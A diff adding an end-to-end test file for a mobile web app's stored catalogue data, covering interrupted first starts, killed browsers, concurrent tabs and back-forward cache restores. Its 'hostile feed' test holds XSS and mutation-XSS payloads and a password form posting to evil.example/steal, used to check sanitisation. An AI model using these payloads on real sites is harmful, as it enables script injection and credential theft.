@@ -1,0 +1,246 @@
+import { spawn, type ChildProcess } from 'node:child_process';
+import { mkdtempSync, rmSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { chromium, type Browser, type Page } from 'playwright-core';
+import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
+import { bumpVersion, replaceCatalogue, replaceStripTypes } from '../../service/database';
+import { categoryArray, productCategoryArray, productsArray } from '../../src/content/catalogue';
+import { stripTypeArray } from '../../src/content/strips';
+import { chromiumPath, launchBrowser, phoneScreen, shownMessage, startSystem, type System } from './harness';
+
+/**
+ * The local data against what phones do to it: pages left in the middle of a
+ * first start, a browser killed, two tabs writing in turn, a page coming back
+ * from the back-forward cache, and feeds that try to take over the screen.
+ */
+
+let system: System;
+beforeAll(async () => (system = await startSystem()));
+afterAll(async () => system.close());
+
+const builtInCategories = categoryArray.map((category) => category.name);
+const builtInStrips = stripTypeArray.map((strip) => strip.name).sort((a, b) => (a < b ? -1 : 1));
+beforeEach(() => {
+  replaceCatalogue(system.db, { categories: categoryArray, products: productsArray, links: productCategoryArray });
+  replaceStripTypes(system.db, stripTypeArray);
+});
+
+const categoryNames = (page: Page) => page.locator('#pro-categories .name-box').allInnerTexts();
+const stripNames = (page: Page) => page.locator('#striptype option').allTextContents();
+
+async function catalogueShown(page: Page, base: string): Promise<string[]> {
+  await page.goto(`${base}/index.html`);
+  await page.locator('#pro-categories .cat-wrapper').first().waitFor({ timeout: 10_000 });
+  return categoryNames(page);
+}
+
+async function calculatorShown(page: Page, base: string): Promise<string[]> {
+  await page.goto(`${base}/calculator.html`);
+  await page.locator('#striptype option').first().waitFor({ state: 'attached', timeout: 10_000 });
+  return stripNames(page);
+}
+
+/** The database work of a first start, slowed as a phone's is, so that leaving the page can cut into it. */
+async function phoneSpeed(page: Page): Promise<void> {
+  const cdp = await page.context().newCDPSession(page);
+  await cdp.send('Emulation.setCPUThrottlingRate', { rate: 6 });
+}
+
+// Moments after the page starts loading at which the user leaves; they cover the engine's start,
+// the seeding and its write, the read and the version check.
+const moments = [0, 40, 80, 120, 160, 200, 250, 300, 400, 600];
+
+describe('a first start cut off', () => {
+  it.each(moments)('by leaving the page after %i ms leaves a catalogue and a calculator that work on the next visit', async (delay) => {
+    const { page } = await system.phone();
+    await phoneSpeed(page);
+    for (const screen of ['index', 'calculator']) {
+      await page.goto(`${system.base}/${screen}.html`, { waitUntil: 'commit' });
+      await page.waitForTimeout(delay);
+      await page.goto(`${system.base}/aboutus.html`);
+    }
+    expect(await catalogueShown(page, system.base)).toEqual(builtInCategories);
+    expect(await calculatorShown(page, system.base)).toEqual(builtInStrips);
+  });
+
+  it.each([150, 300, 600, 1200])('by killing the browser after %i ms leaves whole data for the next start', async (delay) => {
+    const profile = mkdtempSync(join(tmpdir(), 'ostrel-profile-'));
+    try {
+      const first = await browserOnProfile(profile);
+      const page = await first.browser.contexts()[0]!.newPage();
+      await phoneSpeed(page);
+      await page.goto(`${system.base}/index.html`, { waitUntil: 'commit' });
+      await page.waitForTimeout(delay);
+      await first.kill();
+      const again = await browserOnProfile(profile);
+      try {
+        const next = await again.browser.contexts()[0]!.newPage();
+        expect(await catalogueShown(next, system.base)).toEqual(builtInCategories);
+        // Whatever the key-value store kept, it agrees with the tables once the visit has started.
+        await next.waitForFunction(() => localStorage.getItem('catalog') === '1');
+      } finally {
+        await again.kill();
+      }
+    } finally {
+      rmSync(profile, { recursive: true, force: true, maxRetries: 10, retryDelay: 100 });
+    }
+  });
+});
+
+describe('two pages of the app', () => {
+  it('in two tabs never write over each other’s tables', async () => {
+    const { context, page: catalogueTab } = await system.phone();
+    // The catalogue tab holds its copy of the database while the other tab seeds the strips; its
+    // version check answers only then, with a new catalogue to store.
+    let answerVersionCheck!: () => void;
+    const calculatorSeeded = new Promise<void>((resolve) => (answerVersionCheck = resolve));
+    await catalogueTab.route('**/mobapp/version-json', async (route) => {
+      await calculatorSeeded;
+      await route.continue();
+    });
+    const renamed = categoryArray.map((category) => ({ ...category, name: `NEW ${category.name}` }));
+    replaceCatalogue(system.db, { categories: renamed, products: productsArray, links: productCategoryArray });
+    const version = String(bumpVersion(system.db, 'catalogue'));
+    expect(await catalogueShown(catalogueTab, system.base)).toEqual(builtInCategories);
+
+    const calculatorTab = await context.newPage();
+    expect(await calculatorShown(calculatorTab, system.base)).toEqual(builtInStrips);
+    answerVersionCheck();
+    await catalogueTab.waitForFunction((expected) => localStorage.getItem('catalog') === expected, version);
+    await catalogueTab.waitForFunction(() => document.querySelector('#pro-categories .name-box')?.textContent?.startsWith('NEW'));
+
+    // Both data sets are whole: the refresh did not write back the tab's stale copy.
+    expect(await calculatorShown(calculatorTab, system.base)).toEqual(builtInStrips);
+    expect(await catalogueShown(calculatorTab, system.base)).toEqual(renamed.map((category) => category.name));
+  });
+
+  it('coming back from the back-forward cache reads the newest data, checks again, and keeps the other screen’s', async () => {
+    const browser = await launchBrowser([], { backForwardCache: true });
+    try {
+      const context = await browser.newContext(phoneScreen);
+      const page = await context.newPage();
+      await page.addInitScript(() =>
+        addEventListener('pageshow', (event) => {
+          if (event.persisted) (window as unknown as { restored: boolean }).restored = true;
+        }),
+      );
+      expect(await calculatorShown(page, system.base)).toEqual(builtInStrips);
+      await page.waitForFunction(() => localStorage.getItem('calculator_ver') === '1');
+      expect(await catalogueShown(page, system.base)).toEqual(builtInCategories);
+      await page.waitForFunction(() => localStorage.getItem('catalog') === '1');
+
+      const renamed = stripTypeArray.map((strip) => ({ ...strip, name: `NEW ${strip.name}` }));
+      replaceStripTypes(system.db, renamed);
+      const version = String(bumpVersion(system.db, 'strips'));
+      await page.evaluate(() => history.back());
+      await page.waitForFunction(() => (window as unknown as { restored?: boolean }).restored, undefined, { timeout: 10_000 });
+      await page.waitForFunction((expected) => localStorage.getItem('calculator_ver') === expected, version);
+      await page.waitForFunction(() => document.querySelector('#striptype option')?.textContent?.startsWith('NEW'));
+
+      // The refresh on the restored page started from the stored file, which holds the catalogue too.
+      expect(await catalogueShown(page, system.base)).toEqual(builtInCategories);
+      await context.close();
+    } finally {
+      await browser.close();
+    }
+  });
+});
+
+describe('a hostile feed', () => {
+  // Each name tries one way to run code, take over the frame, or reach a foreign site.
+  const vectors = [
+    '<img src="x" onerror="window.ran = \'img\'">',
+    '<svg onload="window.ran = \'svg\'"><circle r="1"></circle></svg>',
+    '<a href="javascript:window.ran = \'link\'">link</a>',
+    '<iframe src="javascript:parent.ran = \'iframe\'"></iframe>',
+    '<math><mtext><table><mglyph><style><img src=x onerror="window.ran = \'mxss\'">',
+    '<noscript><p title="</noscript><img src=x onerror=window.ran=\'noscript\'>">',
+    '<b id="dialog-box">captured</b>',
+    '<span id="backbtn">no way back</span>',
+    '<style>#footer { display: none } body { background: url(http://evil.example/bg.png) }</style>',
+    '<p style="position: fixed; inset: 0; background: url(http://evil.example/cover.png)">cover</p>',
+    '<span class="native-dialog-backdrop">overlay</span>',
+    '<form action="http://evil.example/steal"><input type="password" name="pw"><button>Log in</button></form>',
+    '<img src="http://evil.example/track.png" alt="tracker">',
+    '<link rel="stylesheet" href="http://evil.example/x.css"><meta http-equiv="refresh" content="0; url=http://evil.example/"><base href="http://evil.example/">',
+    '<object data="http://evil.example/x.swf"></object><embed src="http://evil.example/x.swf">',
+    '<b>BOLD</b> <i>kept</i>',
+  ];
+
+  it('keeps its formatting, and nothing of it runs, covers the frame or reaches another site', async () => {
+    replaceCatalogue(system.db, {
+      categories: vectors.map((name, index) => ({ ...(categoryArray[index] ?? { ...categoryArray[0]!, id: 900 + index }), name })),
+      products: productsArray,
+      links: productCategoryArray,
+    });
+    const version = String(bumpVersion(system.db, 'catalogue'));
+    // With its service worker, so that the catalogue opens offline below.
+    const { page, context } = await system.phone({ hostileContent: true, serviceWorkers: true });
+    const foreign: string[] = [];
+    page.on('request', (request) => {
+      if (!request.url().startsWith(system.base)) foreign.push(request.url());
+    });
+    await context.route(/^https?:\/\/(?!127\.0\.0\.1)/, (route) => route.abort());
+    await page.goto(`${system.base}/index.html`);
+    await page.evaluate(() => navigator.serviceWorker.ready);
+    await page.waitForFunction((expected) => localStorage.getItem('catalog') === expected, version);
+    await page.waitForFunction(() => document.querySelectorAll('#pro-categories b').length > 0);
+    await page.waitForTimeout(500);
+
+    expect(await page.evaluate(() => (window as unknown as { ran?: string }).ran)).toBeUndefined();
+    expect(foreign).toEqual([]);
+    // Formatting stays; no element of a name carries an id, a class, a style or anything interactive.
+    expect(await page.locator('#pro-categories .name-box b', { hasText: 'BOLD' }).count()).toBe(1);
+    const names = page.locator('#pro-categories .name-box');
+    expect(await names.locator('[id], [class], [style], style, form, input, button, iframe, object, embed, link, meta, base, svg, math').count()).toBe(0);
+    expect(await page.locator('#footer').isVisible()).toBe(true);
+    expect(await page.locator('#dialog-box').count()).toBe(1);
+
+    // The frame still works: the way back, and the message dialog with its OK.
+    await page.locator('.cat-wrapper').nth(7).tap();
+    await page.locator('#products').waitFor();
+    await page.tap('#backbtn');
+    await page.locator('#pro-categories').waitFor();
+    await context.setOffline(true);
+    await page.goto(`${system.base}/index.html`);
+    await page.locator('#dialog-box').waitFor();
+    expect(await shownMessage(page)).toContain('Please enable your network connection');
+    await page.tap('#dialog-ok');
+    await page.locator('#dialog-box').waitFor({ state: 'hidden' });
+    expect(await page.locator('#dialog-overlay').isVisible()).toBe(false);
+  });
+});
+
+/** Chromium started by hand on a profile folder, so that a test can kill it as a phone's system would. */
+async function browserOnProfile(profile: string): Promise<{ browser: Browser; kill(): Promise<void> }> {
+  const child: ChildProcess = spawn(
+    chromiumPath,
+    [
+      '--headless=new', '--remote-debugging-port=0', `--user-data-dir=${profile}`, '--no-first-run', '--disable-gpu',
+      '--disable-background-networking', '--disable-component-update', '--disable-sync', `--window-size=${phoneScreen.viewport.width},${phoneScreen.viewport.height}`,
+      ...(process.getuid?.() === 0 ? ['--no-sandbox'] : []),
+      'about:blank',
+    ],
+    // A group of its own, so that a kill takes every process of the browser at once, as a phone's system does.
+    { stdio: ['ignore', 'ignore', 'pipe'], detached: true },
+  );
+  const endpoint = await new Promise<string>((resolve, reject) => {
+    let output = '';
+    child.stderr!.on('data', (chunk: Buffer) => {
+      output += chunk.toString();
+      const found = /DevTools listening on (ws:\/\/\S+)/.exec(output);
+      if (found) resolve(found[1]!);
+    });
+    child.once('exit', () => reject(new Error(`chromium ended before it listened: ${output}`)));
+  });
+  const browser = await chromium.connectOverCDP(endpoint);
+  return {
+    browser,
+    async kill() {
+      const ended = new Promise((resolve) => child.once('exit', resolve));
+      process.kill(-child.pid!, 'SIGKILL');
+      await ended;
+    },
+  };
+}
